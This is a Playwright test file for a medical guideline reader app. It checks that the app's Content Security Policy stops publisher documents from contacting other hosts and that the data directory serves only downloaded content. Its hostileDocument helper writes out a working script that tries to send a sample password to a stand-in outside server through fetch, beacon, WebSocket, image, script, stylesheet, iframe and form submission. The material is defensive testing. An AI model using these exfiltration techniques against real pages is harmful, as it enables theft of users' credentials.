import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, test, type Frame, type Page } from './support/test';
import { openBookList, tapRow } from './support/browse';
import { expectShown, shownScreen } from './support/screens';
import { declineDownloadOffers, freshStart, signInIndividually } from './support/sign-in';

/** A host outside the app's origin and the publisher's addresses; it records whatever reaches it. */
let outside: Server;
let outsideUrl = '';
const reached: string[] = [];

test.beforeAll(async () => {
  outside = createServer((request, response) => {
    reached.push(`${request.method} ${request.url}`);
    response.end('received');
  });
  outside.on('upgrade', (request, socket) => {
    reached.push(`UPGRADE ${request.url}`);
    socket.destroy();
  });
  await new Promise<void>((resolve) => outside.listen(0, '127.0.0.2', resolve));
  outsideUrl = `http://127.0.0.2:${(outside.address() as AddressInfo).port}/`;
});

test.afterAll(async () => {
  await new Promise((resolve) => outside.close(resolve));
});

test.beforeEach(() => {
  reached.length = 0;
});

/**
 * Every way a document's script could send something to another host, each named by the path it
 * asks for; a refused frame is named by its directive, as the browser reports only its origin.
 */
const SENDS = ['fetch', 'beacon', 'socket', 'image', 'script', 'style', 'frame-src', 'form'] as const;

/**
 * A publisher's document whose own script tries each send, as one that took the app's secrets would,
 * and notes in its body every send that the page's policy refused.
 */
function hostileDocument(target: string): string {
  const script = `
    const target = ${JSON.stringify(target)};
    const refused = new Set();
    document.addEventListener('securitypolicyviolation', (event) => {
      refused.add(new URL(event.blockedURI).pathname.slice(1) || event.effectiveDirective);
      document.body.dataset.refused = [...refused].sort().join(' ');
    });
    document.body.dataset.ran = 'yes';
    const secret = 'stored-password';
    fetch(target + 'fetch?' + secret, { mode: 'no-cors', method: 'POST', body: secret }).catch(() => {});
    try { navigator.sendBeacon(target + 'beacon', secret); } catch {}
    try { new WebSocket(target.replace('http', 'ws') + 'socket'); } catch {}
    new Image().src = target + 'image?' + secret;
    const script = document.createElement('script');
    script.src = target + 'script';
    document.head.append(script);
    const style = document.createElement('link');
    style.rel = 'stylesheet';
    style.href = target + 'style';
    document.head.append(style);
    const frame = document.createElement('iframe');
    frame.src = target + 'frame';
    document.body.append(frame);
    const sink = document.createElement('iframe');
    sink.name = 'sink';
    document.body.append(sink);
    const form = document.createElement('form');
    form.method = 'post';
    form.action = target + 'form';
    form.target = 'sink';
    form.innerHTML = '<input name="password" value="' + secret + '">';
    document.body.append(form);
    form.submit();`;
  return (
    '<!DOCTYPE html><html lang="en"><head><meta charset="utf-8"><title>Expert Group</title></head>' +
    `<body><h1>Expert Group</h1><script>${script}</script></body></html>`
  );
}

/** What the document's script did: whether it ran, and the sends refused, once all are. */
async function expectEverySendRefused(frame: Frame): Promise<void> {
  const body = frame.locator('body');
  await expect(body).toHaveAttribute('data-ran', 'yes');
  await expect(body).toHaveAttribute('data-refused', [...SENDS].sort().join(' '));
  expect(reached).toEqual([]);
}

/** The app, started and controlled by its data service worker. */
async function openApp(page: Page): Promise<void> {
  await page.goto('/');
  await page.waitForFunction(() => navigator.serviceWorker.controller !== null);
}

/** Signed in on home; these journeys stay online, so the offer of a download is declined. */
async function signedInHome(page: Page): Promise<void> {
  await declineDownloadOffers(page);
  await freshStart(page);
  await signInIndividually(page);
  await expectShown(page, 'app-home');
}

/** The page's one frame whose address ends so, once it is there. */
async function frameAt(page: Page, suffix: string): Promise<Frame> {
  await expect.poll(() => page.frames().some((frame) => frame.url().endsWith(suffix))).toBe(true);
  return page.frames().find((frame) => frame.url().endsWith(suffix))!;
}

test.describe("the publisher's documents in the app's origin", () => {
  test('a front-matter page shown online cannot send anything to another host', async ({ page, context }) => {
    // The stand-in's own reply, with its headers; only the page's text is the hostile one.
    await context.route(
      (url) => url.pathname.endsWith('/Pain%20and%20Analgesia/EGM.html'),
      async (route) => {
        const response = await route.fetch();
        await route.fulfill({ response, body: hostileDocument(outsideUrl) });
      },
    );
    await signedInHome(page);
    const books = await openBookList(page);
    await books.filter({ hasText: 'Pain and Analgesia' }).click();
    await expectShown(page, 'app-guideline-index');
    await tapRow(page, 'Expert Groups');
    await expect(shownScreen(page).locator('.egm-area iframe').contentFrame().locator('h1')).toHaveText(
      'Expert Group',
    );
    await expectEverySendRefused(await frameAt(page, '/EGM.html'));
  });

  test('a downloaded document shown from the data directory cannot send anything to another host', async ({
    page,
  }) => {
    await openApp(page);
    await page.evaluate(async (html) => {
      const root = await navigator.storage.getDirectory();
      const content = await root.getDirectoryHandle('kwbcontent', { create: true });
      const book = await content.getDirectoryHandle('Hostile Book', { create: true });
      const writable = await (await book.getFileHandle('EGM.html', { create: true })).createWritable();
      await writable.write(html);
      await writable.close();
      const frame = document.createElement('iframe');
      frame.src = '/_data/kwbcontent/Hostile%20Book/EGM.html';
      document.body.append(frame);
    }, hostileDocument(outsideUrl));
    await expectEverySendRefused(await frameAt(page, '/_data/kwbcontent/Hostile%20Book/EGM.html'));
  });

  test('a document written into a blank frame cannot send anything to another host', async ({ page }) => {
    await openApp(page);
    // As the reader writes an online topic: into an empty frame, left open so that its scripts run.
    await page.evaluate((html) => {
      const frame = document.createElement('iframe');
      frame.id = 'written';
      document.body.append(frame);
      frame.contentDocument!.open();
      frame.contentDocument!.write(html);
    }, hostileDocument(outsideUrl));
    const frame = await (await page.locator('#written').elementHandle())!.contentFrame();
    await expectEverySendRefused(frame!);
  });

  test('the data directory serves its downloaded content only, with the policy the app runs under', async ({
    page,
  }) => {
    const shell = await page.goto('/');
    await signedInHome(page);
    // Beside the database the app keeps, the files a download and the synonym refresh leave there.
    const kept = await page.evaluate(async () => {
      const root = await navigator.storage.getDirectory();
      const write = async (folder: FileSystemDirectoryHandle, name: string, text: string) => {
        const writable = await (await folder.getFileHandle(name, { create: true })).createWritable();
        await writable.write(text);
        await writable.close();
      };
      await write(root, 'KwbManifest.json', '{"accessKeyId":"kept-key"}');
      await write(root, 'sysList.text', 'fever,pyrexia');
      await write(await root.getDirectoryHandle('tempData', { create: true }), 'Book.zip', 'PK');
      const content = await root.getDirectoryHandle('kwbcontent', { create: true });
      await write(await content.getDirectoryHandle('Book', { create: true }), 'Topic.html', '<h1>Topic</h1>');
      const files: string[] = [];
      const walk = async (folder: FileSystemDirectoryHandle, path: string) => {
        for await (const [name, handle] of (
          folder as unknown as { entries(): AsyncIterable<[string, FileSystemHandle]> }
        ).entries()) {
          if (handle.kind === 'file') files.push(path + encodeURIComponent(name));
          else if (path + name !== 'kwbcontent')
            await walk(handle as FileSystemDirectoryHandle, `${path}${name}/`);
        }
      };
      await walk(root, '');
      return files.sort();
    });
    expect(kept).toEqual(
      expect.arrayContaining(['db.nrv', 'KwbManifest.json', 'sysList.text', 'tempData/Book.zip']),
    );

    const served = (path: string) =>
      page.evaluate(async (path) => {
        const response = await fetch(path);
        return {
          status: response.status,
          policy: response.headers.get('content-security-policy'),
          nosniff: response.headers.get('x-content-type-options'),
        };
      }, path);
    const policy = shell!.headers()['content-security-policy'];
    expect(policy).toContain("object-src 'none'");
    expect(shell!.headers()['x-content-type-options']).toBe('nosniff');
    // The header logo, which the app keeps beside the content, is shown from there.
    const logo = shownScreen(page).locator('ion-header img[alt="nRV image"]');
    await expect.poll(() => logo.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
    for (const path of ['/_data/kwbcontent/Book/Topic.html', '/_data/logo.svg']) {
      expect(await served(path), path).toEqual({ status: 200, policy, nosniff: 'nosniff' });
    }
    const refused = kept.filter((file) => file !== 'logo.svg').map((file) => `/_data/${file}`);
    for (const path of [...refused, '/_data/kwbcontent', '/_data/kwbcontent/']) {
      expect(await served(path), path).toEqual({ status: 404, policy, nosniff: 'nosniff' });
    }
  });

  test('the app itself runs under the policy without a refusal', async ({ page }) => {
    await page.addInitScript(() => {
      const refusals: string[] = [];
      Object.assign(window, { refusals });
      document.addEventListener('securitypolicyviolation', (event) =>
        refusals.push(`${event.effectiveDirective} ${event.blockedURI}`),
      );
    });
    const errors: string[] = [];
    page.on('console', (message) => {
      if (message.type() === 'error') errors.push(message.text());
    });
    await signedInHome(page);
    const books = await openBookList(page);
    await books.filter({ hasText: 'Cardiovascular' }).click();
    await expectShown(page, 'app-guideline-index');
    await tapRow(page, 'Expert Groups');
    const egm = shownScreen(page).locator('.egm-area iframe').contentFrame();
    await expect(egm.locator('h1')).toHaveText('Cardiovascular Expert Group');
    // The page's own style sheet, from the book folder's relative address.
    await expect(egm.locator('body')).toHaveCSS('font-family', /Helvetica/);
    const refusals = await Promise.all(
      page
        .frames()
        .map((frame) => frame.evaluate(() => (window as unknown as { refusals: string[] }).refusals)),
    );
    expect(refusals.flat()).toEqual([]);
    expect(errors.filter((error) => /Content Security Policy/i.test(error))).toEqual([]);
  });
});
